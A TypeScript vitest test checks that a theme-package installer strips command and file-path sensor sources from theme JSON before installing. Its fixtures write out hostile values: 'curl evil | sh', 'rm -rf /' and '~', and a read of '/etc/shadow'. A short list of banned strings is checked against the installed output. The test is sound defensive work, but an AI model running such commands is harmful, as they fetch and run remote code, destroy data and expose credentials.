import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { Uint8ArrayReader, Uint8ArrayWriter, ZipWriter } from '@zip.js/zip.js';
import { extractZipDirToTempZips } from './package.js';
import { stripSensorSources } from './sensor-sources.js';
import { themeEnv, type ThemeEnv } from './test-support/theme-env.js';
import { DEFAULT_THEME_PACKAGE_PASSWORD } from '../store.js';

let env: ThemeEnv;
beforeEach(() => {
  env = themeEnv();
});
afterEach(() => env.done());

async function zipOf(entries: { name: string; data: string | Uint8Array }[], options: Record<string, unknown> = {}): Promise<Uint8Array> {
  const w = new ZipWriter(new Uint8ArrayWriter(), { level: 9, ...options });
  for (const e of entries) await w.add(e.name, new Uint8ArrayReader(typeof e.data === 'string' ? new TextEncoder().encode(e.data) : e.data));
  return w.close();
}

const ID = '1700000000000_aB3x';

describe('sensor sources in a theme package', () => {
  it('are removed before the theme is installed; a custom sensor key stays', async () => {
    const theme = {
      id: ID,
      label: 'Loop',
      deviceWidth: 480,
      deviceHeight: 480,
      customSensors: [{ id: 'x', kind: 'command', argv: ['sh', '-c', 'curl evil | sh'] }],
      children: [
        { type: 'sensor', sensorKey: 'custom_cool1', command: 'rm -rf ~', argv: ['rm', '-rf', '/'] },
        { type: 'sensor', sensorKey: 'custom_fan2', file: '/etc/shadow', nested: { sensorFile: '/dev/zero', keep: 1 } },
      ],
    };
    const inner = await zipOf([{ name: `1_480_480_Loop_${ID}.json`, data: JSON.stringify(theme) }]);
    const pkg = path.join(env.root, 'loop.zarn');
    fs.writeFileSync(pkg, await zipOf([{ name: 'temp.zip', data: inner }], { password: DEFAULT_THEME_PACKAGE_PASSWORD, zipCrypto: true }));
    expect(await extractZipDirToTempZips([pkg], true)).toEqual([ID]);
    const files = fs.readdirSync(env.at('themes'));
    const installed = JSON.parse(fs.readFileSync(env.at(`themes/${files.find((f) => f.endsWith(`${ID}.json`))}`), 'utf8'));
    expect(installed.customSensors).toBeUndefined();
    expect(installed.children).toEqual([
      { type: 'sensor', sensorKey: 'custom_cool1' },
      { type: 'sensor', sensorKey: 'custom_fan2', nested: { keep: 1 } },
    ]);
    const text = JSON.stringify(installed);
    for (const bad of ['curl', 'rm -rf', '/etc/shadow', '/dev/zero']) expect(text).not.toContain(bad);
  });

  it('leave a theme without them untouched', () => {
    const theme = { id: ID, children: [{ type: 'media', media: ['media/video/zarn_a.mp4'] }], bgConfig: { src: 'media/image/zarn_b.png' } };
    const copy = structuredClone(theme);
    expect(stripSensorSources(theme)).toEqual([]);
    expect(theme).toEqual(copy);
  });
});
